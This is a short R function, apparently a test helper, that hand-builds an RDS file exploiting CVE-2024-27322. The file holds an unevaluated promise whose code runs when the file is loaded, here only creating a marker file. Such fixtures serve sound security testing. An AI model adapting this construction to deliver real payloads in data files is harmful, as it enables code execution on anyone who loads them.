# An RDS file whose value is a promise that creates `marker` when forced:
# the form of CVE-2024-27322. The serialization stream is built by hand:
# R's header, then a promise (type 5, with its environment as tag) bound to
# the global environment, not yet evaluated, whose code is the call.
write_promise_rds <- function(path, marker) {
  call <- serialize(bquote(file.create(.(marker))), NULL, xdr = TRUE, version = 2)
  int <- function(v) writeBin(as.integer(v), raw(), size = 4, endian = "big")
  header <- call[1:14]  # "X\n", the format version and two R versions
  writeBin(c(header, int(5 + 1024), int(253), int(252), call[-(1:14)]), path)
  path
}
